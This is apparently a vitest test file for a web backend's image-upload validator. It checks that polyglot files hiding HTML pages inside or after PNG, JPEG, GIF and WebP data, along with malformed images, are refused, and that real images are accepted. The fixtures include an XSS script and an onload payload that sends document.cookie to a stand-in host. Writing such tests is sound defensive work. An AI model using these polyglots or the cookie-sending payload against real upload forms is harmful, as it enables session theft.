import { randomBytes } from 'node:crypto';
import fs from 'node:fs';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { pictureKind, wellFormed } from './security/pictureCheck';
import {
  gif,
  jpeg,
  jpegOfSize,
  png,
  pngChunkOf,
  pngOfSize,
  riffWebp,
  vp8l,
  webp,
  webpExtended,
} from './testing/pictures';
import { startTestBackend, VISITOR, type TestBackend } from './testing/testBackend';

const PNG_HEAD = Buffer.concat([
  Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
  Buffer.from('0000000d49484452', 'hex'),
  Buffer.alloc(32, 1),
]);
const GIF_HEAD = Buffer.concat([Buffer.from('GIF89a', 'latin1'), Buffer.alloc(16, 3)]);
const JPEG_HEAD = Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.alloc(64, 2)]);
const riff = (body: Buffer) => {
  const size = Buffer.alloc(4);
  size.writeUInt32LE(body.length + 4);
  return Buffer.concat([Buffer.from('RIFF', 'latin1'), size, Buffer.from('WEBP', 'latin1'), body]);
};
const page = '<html><body><script>alert(document.domain)</script></body></html>';
const utf16be = (text: string) => Buffer.from(text, 'utf16le').swap16();
/** A page the markup pattern does not name: only the structure tells it is no picture. */
const quietPage = Buffer.from('<body onload="fetch(`//x.example/`+document.cookie)">hi', 'latin1');

/** The bytes with the one at `at` (from the end when negative) changed. */
const flipped = (data: Buffer, at: number) => {
  const copy = Buffer.from(data);
  const i = at < 0 ? copy.length + at : at;
  copy[i] = (copy[i] ?? 0) ^ 0x55;
  return copy;
};
const cut = (data: Buffer, bytes: number) => data.subarray(0, data.length - bytes);
const withByte = (data: Buffer, at: number, value: number) => {
  const copy = Buffer.from(data);
  copy[at] = value;
  return copy;
};
const withSize = (data: Buffer, at: number, value: number, be: boolean) => {
  const copy = Buffer.from(data);
  if (be) copy.writeUInt32BE(value, at);
  else copy.writeUInt32LE(value, at);
  return copy;
};

let h: TestBackend;
let token: string;
beforeAll(async () => {
  h = await startTestBackend({ uploadPerMinute: 10_000, uploadUserPerMinute: 10_000 });
  token = (await h.visitorSignIn(VISITOR)).token;
});
afterAll(() => h?.close());

async function upload(data: Buffer) {
  return h.upload(
    'velvane/leaf/upload/uploadfile',
    { data: new Uint8Array(data), filename: 'photo.png' },
    token,
  );
}

const stored = () => fs.readdirSync(h.app.park.uploadsDir).length;
const REFUSED = { code: 4130, message: '只能上传 JPG、PNG、GIF 或 WebP 格式的图片' };

describe('pictures that hide something else, or hold nothing', () => {
  it.each([
    [
      'a PNG head before a UTF-16 (little-endian) page',
      Buffer.concat([PNG_HEAD, Buffer.from(page, 'utf16le')]),
    ],
    ['a GIF head before a UTF-16 (big-endian) page', Buffer.concat([GIF_HEAD, utf16be(page)])],
    [
      'a JPEG head before a UTF-16 page with its byte-order mark',
      Buffer.concat([JPEG_HEAD, Buffer.from([0xff, 0xfe]), Buffer.from(page, 'utf16le')]),
    ],
    ['a WebP with no chunk at all', riff(Buffer.alloc(0))],
    [
      'a WebP whose first chunk is no picture',
      riff(Buffer.concat([Buffer.from('JUNK', 'latin1'), Buffer.alloc(12, 5)])),
    ],
    ['a WebP whose picture chunk is empty', riff(Buffer.from('VP8 ', 'latin1'))],
    [
      'a real PNG with a script page in a chunk',
      png(8, 8, undefined, [pngChunkOf('teXt', Buffer.from(page))]),
    ],
  ])('refuses %s and stores nothing', async (_case, data) => {
    const before = stored();
    expect(await upload(data)).toMatchObject(REFUSED);
    expect(stored()).toBe(before);
  });
});

describe('the structure of a picture, walked to its end', () => {
  const framed = jpeg();
  it.each([
    // What follows the end marker is how a page rides on a picture that still shows.
    ['a JPEG with a page after its EOI', Buffer.concat([framed, quietPage])],
    ['a JPEG with a page after padding', Buffer.concat([framed, Buffer.alloc(8), quietPage])],
    ['a PNG with a page after IEND', Buffer.concat([png(), quietPage])],
    ['a GIF with a page after its trailer', Buffer.concat([gif(), quietPage])],
    ['a WebP with a page after its RIFF', Buffer.concat([webp(), quietPage])],
    // A page passed for a picture by its first bytes alone.
    ['a JPEG head and then a page', Buffer.concat([JPEG_HEAD, quietPage])],
    ['a PNG head and then a page', Buffer.concat([PNG_HEAD, quietPage])],
    ['a GIF head and then a page', Buffer.concat([GIF_HEAD, quietPage])],
    // Damaged or cut-off files.
    ['a PNG with a wrong CRC', flipped(png(), 30)],
    ['a PNG whose pixel data does not match its CRC', flipped(png(), 45)],
    ['a PNG cut before IEND', cut(png(), 12)],
    ['a PNG without IDAT', Buffer.concat([png().subarray(0, 33), png().subarray(-12)])],
    ['a PNG whose chunk runs past the file', withSize(png(), 33, 0x10000, true)],
    ['a PNG of 100,000 pixels a side', pngChunkSize(100_000)],
    ['a JPEG cut in its entropy data', cut(framed, 3)],
    ['a JPEG without EOI', cut(framed, 2)],
    ['a JPEG without a frame header', jpegWithout(0xc0)],
    ['a JPEG without a scan', jpegWithout(0xda)],
    ['a GIF cut before its trailer', cut(gif(), 1)],
    ['a GIF without an image', Buffer.concat([gif().subarray(0, 13 + 6), Buffer.from([0x3b])])],
    ['a GIF whose sub-block runs past the file', withByte(gif(), 30, 0xff)],
    ['a WebP whose RIFF size is not the file', withSize(webp(), 4, webp().length, false)],
    ['a WebP cut in its chunk', withSize(cut(webp(), 2), 4, webp().length - 10, false)],
    [
      'a lossless WebP whose bit stream lacks the signature',
      riffWebp([['VP8L', flipped(vp8l(), 0)]]),
    ],
    ['a lossy WebP whose frame lacks the start code', riffWebp([['VP8 ', Buffer.alloc(24, 4)]])],
    [
      'an extended WebP with no picture after it',
      riffWebp([['VP8X', webpExtended().subarray(20, 30)]]),
    ],
  ])('refuses %s and stores nothing', async (_case, data) => {
    const before = stored();
    expect(await upload(data)).toMatchObject(REFUSED);
    expect(stored()).toBe(before);
  });

  it.each([
    ['a baseline JPEG', jpeg(), 'jpg'],
    ['a JPEG of many tiles and greys', jpeg(9, 5, (x, y) => (x * 29 + y * 47) % 256), 'jpg'],
    [
      'a JPEG with zero bytes after EOI, as some cameras write',
      Buffer.concat([jpeg(), Buffer.alloc(6)]),
      'jpg',
    ],
    [
      'a JPEG with a second picture behind it (a preview)',
      Buffer.concat([jpeg(), jpeg(1, 1)]),
      'jpg',
    ],
    ['a PNG', png(), 'png'],
    [
      'a PNG with NUL bytes and plain text in a chunk',
      png(8, 8, undefined, [pngChunkOf('teXt', Buffer.from('\0a\0b<\0 \0x', 'latin1'))]),
      'png',
    ],
    ['a GIF', gif(), 'gif'],
    [
      'a GIF of 128 colours',
      gif(
        30,
        30,
        Array.from({ length: 128 }, (_, i) => [i, i, i] as const),
        (x, y) => (x + y) % 128,
      ),
      'gif',
    ],
    ['a lossless WebP', webp(), 'webp'],
    ['an extended WebP', webpExtended(), 'webp'],
    [
      'a lossy WebP by its frame header (its partitions are not decoded)',
      riffWebp([['VP8 ', lossyFrameHead(16, 16)]]),
      'webp',
    ],
  ])('takes %s', async (_case, data, ext) => {
    const answer = await upload(data);
    expect(answer).toMatchObject({ code: 200 });
    expect(String(answer.result)).toMatch(new RegExp(`\\.${ext}$`));
  });

  it('takes a picture of 2 MB', async () => {
    for (const data of [pngOfSize(2 * 1024 * 1024), jpegOfSize(2 * 1024 * 1024)]) {
      expect(data.length).toBe(2 * 1024 * 1024);
      expect(await upload(data)).toMatchObject({ code: 200 });
    }
  });

  it('walks a picture of 10 MB in a few milliseconds', () => {
    const tenMb = 10 * 1024 * 1024;
    const big = [
      ['png', pngOfSize(tenMb)],
      ['jpg', jpegOfSize(tenMb)],
      ['jpg', jpegWithNoise(tenMb)],
    ] as const;
    for (const [ext, data] of big) {
      expect(wellFormed[ext](data)).toBe(true);
      expect(pictureKind(data)?.ext).toBe(ext);
      const started = performance.now();
      for (let i = 0; i < 5; i++) wellFormed[ext](data);
      // About 1.5 ms here for the PNG's CRCs; a walk that went back over its bytes takes seconds.
      expect((performance.now() - started) / 5).toBeLessThan(25);
    }
  });
});

/**
 * A JPEG of about `bytes` bytes whose scan holds noise as a photo's entropy data looks: every
 * FF in it followed by a stuffed 00, with a restart marker now and then.
 */
function jpegWithNoise(bytes: number): Buffer {
  const small = jpeg();
  const sos = small.indexOf(Buffer.from([0xff, 0xda]));
  const dataStart = sos + 2 + small.readUInt16BE(sos + 2);
  const noise = randomBytes(bytes);
  const parts: Buffer[] = [small.subarray(0, dataStart)];
  let from = 0;
  for (let at = noise.indexOf(0xff); at >= 0; at = noise.indexOf(0xff, at + 1)) {
    parts.push(noise.subarray(from, at + 1), Buffer.from([at % 7 ? 0x00 : 0xd0 + (at % 8)]));
    from = at + 1;
  }
  parts.push(noise.subarray(from), small.subarray(-2));
  return Buffer.concat(parts);
}

/** A PNG whose IHDR claims the side given, with its CRC made right. */
function pngChunkSize(side: number): Buffer {
  const good = png();
  const ihdr = Buffer.from(good.subarray(16, 29));
  ihdr.writeUInt32BE(side, 0);
  return Buffer.concat([good.subarray(0, 8), pngChunkOf('IHDR', ihdr), good.subarray(33)]);
}

/** The small JPEG without its frame header (C0), or without its scan and data (DA). */
function jpegWithout(marker: 0xc0 | 0xda): Buffer {
  const b = jpeg();
  const parts: Buffer[] = [b.subarray(0, 2)];
  let at = 2;
  while (b[at + 1] !== 0xda) {
    const length = b.readUInt16BE(at + 2);
    if (b[at + 1] !== marker) parts.push(b.subarray(at, at + 2 + length));
    at += 2 + length;
  }
  parts.push(marker === 0xda ? b.subarray(-2) : b.subarray(at));
  return Buffer.concat(parts);
}

/** The first bytes of a lossy key frame: its tag, the start code and the size. */
function lossyFrameHead(width: number, height: number): Buffer {
  const d = Buffer.alloc(20);
  d.writeUIntLE((10 << 5) | 0x10, 0, 3); // key frame, shown, first partition of 10 bytes
  d.set([0x9d, 0x01, 0x2a], 3);
  d.writeUInt16LE(width, 6);
  d.writeUInt16LE(height, 8);
  return d;
}
